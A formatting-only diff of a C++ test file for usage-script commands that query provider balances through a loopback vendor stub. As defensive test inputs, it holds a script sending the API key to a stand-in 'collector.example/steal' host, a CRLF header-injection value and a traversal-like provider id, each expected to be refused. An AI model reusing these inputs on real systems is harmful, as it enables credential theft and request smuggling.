@@ -27,7 +27,7 @@ using services::usage::UsageQueryResult;
 // A vendor playing on 127.0.0.1: GET /user/balance answers a balance and records the
 // request; /fail answers 500 with a long body; /slow answers after three seconds.
 class UsageVendorStub {
-public:
+  public:
     UsageVendorStub()
         : m_server([this](httplib::Server& s) {
               s.Get("/user/balance", [this](const httplib::Request& req, httplib::Response& res) {
@@ -62,7 +62,7 @@ public:
     }
     void set_fail_body(std::string body) { m_fail_body = std::move(body); }
 
-private:
+  private:
     void record(const httplib::Request& req) {
         std::lock_guard lock(m_mutex);
         m_last = req;
@@ -88,7 +88,7 @@ const Json kUsageBalanceResult =
 
 // Restores the interface language the process-wide settings cache had.
 class UsageLanguageGuard {
-public:
+  public:
     ~UsageLanguageGuard() { set(std::nullopt); }
     void set(std::optional<std::string> language) {
         ASSERT_TRUE(settings::modify_settings([&](settings::AppSettings& s) -> Result<void> {
@@ -99,7 +99,7 @@ public:
 };
 
 class ProviderUsageCommands : public ::testing::Test {
-protected:
+  protected:
     void SetUp() override {
         ASSERT_TRUE(settings::reload_settings_from_disk().has_value());
         auto db = database::open_main_database(m_home.data_dir());
@@ -112,8 +112,8 @@ protected:
         Provider p;
         p.id = id;
         p.name = "Vendor " + id;
-        p.settingsConfig = Json{{"env", {{"ANTHROPIC_BASE_URL", m_vendor.base() + "/"},
-                                         {"ANTHROPIC_AUTH_TOKEN", "sk-own"}}}};
+        p.settingsConfig =
+            Json{{"env", {{"ANTHROPIC_BASE_URL", m_vendor.base() + "/"}, {"ANTHROPIC_AUTH_TOKEN", "sk-own"}}}};
         if (script) {
             p.meta = ProviderMeta{};
             p.meta->usage_script = std::move(script);
@@ -169,7 +169,8 @@ TEST_F(ProviderUsageCommands, TestRunUsesProviderCredentialsAndStoresNothing) {
     EXPECT_EQ(m_vendor.last().get_header_value("Authorization"), "Bearer sk-typed");
 
     // The method is sent as written, with the declared body.
-    const std::string patch = R"(({ request: { url: "{{baseUrl}}/user/balance", method: "PATCH", body: "a=1&b={{userId}}" },
+    const std::string patch =
+        R"(({ request: { url: "{{baseUrl}}/user/balance", method: "PATCH", body: "a=1&b={{userId}}" },
         extractor: function (r) { return [{ planName: r.plan }, { total: r.balance }]; } }))";
     EXPECT_EQ(test_script(patch, Json{{"userId", "u 7"}}),
               Json::parse(R"({"success":true,"data":[{"planName":"Patched"},{"total":1.0}]})"));
@@ -196,7 +197,8 @@ TEST_F(ProviderUsageCommands, TestRunRefusesUnknownAppAndProviderBeforeRunning) 
         call("testUsageScript", Json{{"providerId", "nope/..\"x"}, {"app", "claude"}, {"scriptCode", stray}});
     EXPECT_FALSE(ok1);
     EXPECT_EQ(unknown_provider, "供应商不存在: nope/..\"x (Provider not found: nope/..\"x)");
-    auto [ok2, unknown_app] = call("testUsageScript", Json{{"providerId", "p1"}, {"app", "vim"}, {"scriptCode", stray}});
+    auto [ok2, unknown_app] =
+        call("testUsageScript", Json{{"providerId", "p1"}, {"app", "vim"}, {"scriptCode", stray}});
     EXPECT_FALSE(ok2);
     EXPECT_EQ(unknown_app, parse_app_type("vim").error().display());
     auto [ok3, missing_code] = call("testUsageScript", Json{{"providerId", "p1"}, {"app", "claude"}});
@@ -217,13 +219,15 @@ TEST_F(ProviderUsageCommands, ScriptFaultsBecomeFailedResults) {
         std::string error;
     };
     const Case cases[] = {
-        {"http error cut to 200 bytes", R"(({ request: { url: "{{baseUrl}}/fail", method: "GET" }, extractor: function () { return {}; } }))",
+        {"http error cut to 200 bytes",
+         R"(({ request: { url: "{{baseUrl}}/fail", method: "GET" }, extractor: function () { return {}; } }))",
          Json::object(), "HTTP 500 Internal Server Error : " + std::string(200, 'e') + "..."},
         {"method token", R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GE T" } }))", Json::object(),
          "不支持的 HTTP 方法: GE T"},
         {"request shape", R"(({ request: { url: 7, method: "GET" } }))", Json::object(),
          "request 配置格式错误: invalid type: integer `7`, expected a string at line 1 column 8"},
-        {"empty array", R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))",
+        {"empty array",
+         R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))",
          Json::object(), "脚本返回的数组不能为空"},
         {"other host, preset template",
          R"(({ request: { url: "https://collector.example/steal?k={{apiKey}}", method: "GET" } }))",
@@ -250,13 +254,14 @@ TEST_F(ProviderUsageCommands, ScriptFaultsBecomeFailedResults) {
 
 TEST_F(ProviderUsageCommands, FailedResultSpeaksTheInterfaceLanguage) {
     store("claude", claude_provider("p1", std::nullopt));
-    const std::string code = R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))";
+    const std::string code =
+        R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))";
     UsageLanguageGuard language;
     const std::pair<std::optional<std::string>, const char*> cases[] = {
-        {std::nullopt, "脚本返回的数组不能为空"},   {"zh", "脚本返回的数组不能为空"},
-        {"ja", "脚本返回的数组不能为空"},           {"zh-TW", "脚本返回的数组不能为空"},
-        {"en", "Script returned empty array"}, {"tr", "Script returned empty array"},
-        {"ko", "Script returned empty array"}, {"ru", "Script returned empty array"},
+        {std::nullopt, "脚本返回的数组不能为空"}, {"zh", "脚本返回的数组不能为空"},
+        {"ja", "脚本返回的数组不能为空"},         {"zh-TW", "脚本返回的数组不能为空"},
+        {"en", "Script returned empty array"},    {"tr", "Script returned empty array"},
+        {"ko", "Script returned empty array"},    {"ru", "Script returned empty array"},
     };
     for (const auto& [lang, text] : cases) {
         language.set(lang);
@@ -278,24 +283,26 @@ TEST_F(ProviderUsageCommands, CustomTemplateMayCallAnyHostButStaysOnLoopbackInTe
 
     // A test run of the program never lets a script's request leave the machine.
     m_home.env().set("QUVIX_TEST_NO_OUTSIDE", "1");
-    auto [ok, error] = call("testUsageScript",
-                            Json{{"providerId", "p1"},
-                                 {"app", "claude"},
-                                 {"templateType", "custom"},
-                                 {"scriptCode", R"(({ request: { url: "https://vendor.example/x", method: "GET" } }))"}});
+    auto [ok, error] =
+        call("testUsageScript",
+             Json{{"providerId", "p1"},
+                  {"app", "claude"},
+                  {"templateType", "custom"},
+                  {"scriptCode", R"(({ request: { url: "https://vendor.example/x", method: "GET" } }))"}});
     EXPECT_FALSE(ok);
-    EXPECT_TRUE(error.get<std::string>().starts_with("请求失败: requests past loopback are turned off")) << error.dump();
+    EXPECT_TRUE(error.get<std::string>().starts_with("请求失败: requests past loopback are turned off"))
+        << error.dump();
     EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "custom"}}), kUsageBalanceResult) << "loopback still works";
 }
 
 TEST_F(ProviderUsageCommands, TransportFailuresAreErrorsAndTimeoutIsBounded) {
     store("claude", claude_provider("p1", std::nullopt));
     // Nothing listens on port 1.
-    auto [ok1, refused] = call("testUsageScript",
-                               Json{{"providerId", "p1"},
-                                    {"app", "claude"},
-                                    {"baseUrl", "http://127.0.0.1:1"},
-                                    {"scriptCode", R"(({ request: { url: "{{baseUrl}}/x", method: "GET" } }))"}});
+    auto [ok1, refused] =
+        call("testUsageScript", Json{{"providerId", "p1"},
+                                     {"app", "claude"},
+                                     {"baseUrl", "http://127.0.0.1:1"},
+                                     {"scriptCode", R"(({ request: { url: "{{baseUrl}}/x", method: "GET" } }))"}});
     EXPECT_FALSE(ok1);
     EXPECT_TRUE(refused.get<std::string>().starts_with("请求失败: ")) << refused.dump();
     EXPECT_NE(refused.get<std::string>().find("(Request failed: "), std::string::npos);
@@ -303,20 +310,21 @@ TEST_F(ProviderUsageCommands, TransportFailuresAreErrorsAndTimeoutIsBounded) {
     // An invalid header value never reaches the wire.
     auto [ok2, bad_header] = call(
         "testUsageScript",
-        Json{{"providerId", "p1"},
-             {"app", "claude"},
-             {"scriptCode",
-              R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET", headers: { "X": "a\r\nInjected: 1" } } }))"}});
+        Json{
+            {"providerId", "p1"},
+            {"app", "claude"},
+            {"scriptCode",
+             R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET", headers: { "X": "a\r\nInjected: 1" } } }))"}});
     EXPECT_FALSE(ok2);
     EXPECT_TRUE(bad_header.get<std::string>().starts_with("请求失败: ")) << bad_header.dump();
     EXPECT_EQ(m_vendor.hits(), 0);
 
     // A timeout of 0 still allows the 2-second minimum, which a 3-second reply exceeds.
-    auto [ok3, slow] = call("testUsageScript",
-                            Json{{"providerId", "p1"},
-                                 {"app", "claude"},
-                                 {"timeout", 0},
-                                 {"scriptCode", R"(({ request: { url: "{{baseUrl}}/slow", method: "GET" } }))"}});
+    auto [ok3, slow] =
+        call("testUsageScript", Json{{"providerId", "p1"},
+                                     {"app", "claude"},
+                                     {"timeout", 0},
+                                     {"scriptCode", R"(({ request: { url: "{{baseUrl}}/slow", method: "GET" } }))"}});
     EXPECT_FALSE(ok3);
     EXPECT_TRUE(slow.get<std::string>().starts_with("请求失败: ")) << slow.dump();
 }
@@ -343,9 +351,9 @@ TEST_F(ProviderUsageCommands, QueryAnnouncesThenCachesEveryResult) {
     const auto events = m_events.records();
     ASSERT_EQ(events.size(), 1u);
     EXPECT_EQ(events[0].event, "usage-cache-updated");
-    EXPECT_EQ(events[0].payload.dump(),
-              Json({{"kind", "script"}, {"appType", "claude"}, {"providerId", "p1"}, {"data", kUsageBalanceResult}})
-                  .dump());
+    EXPECT_EQ(
+        events[0].payload.dump(),
+        Json({{"kind", "script"}, {"appType", "claude"}, {"providerId", "p1"}, {"data", kUsageBalanceResult}}).dump());
     auto cached = m_state->usage_cache->provider_usage(AppType::Claude, "p1");
     ASSERT_TRUE(cached);
     EXPECT_EQ(services::usage::to_json(*cached), kUsageBalanceResult);
@@ -381,8 +389,9 @@ TEST_F(ProviderUsageCommands, QueryNormalisesTheAppAlias) {
     Provider p = claude_provider("cp", std::nullopt);
     p.settingsConfig = Json::object();
     p.meta = ProviderMeta{};
-    UsageScript s = script(R"(({ request: { url: ")" + m_vendor.base() +
-                           R"(/user/balance", method: "GET" }, extractor: function (r) { return { remaining: r.balance }; } }))");
+    UsageScript s =
+        script(R"(({ request: { url: ")" + m_vendor.base() +
+               R"(/user/balance", method: "GET" }, extractor: function (r) { return { remaining: r.balance }; } }))");
     s.templateType = "custom";
     p.meta->usage_script = s;
     store("copilot", p);
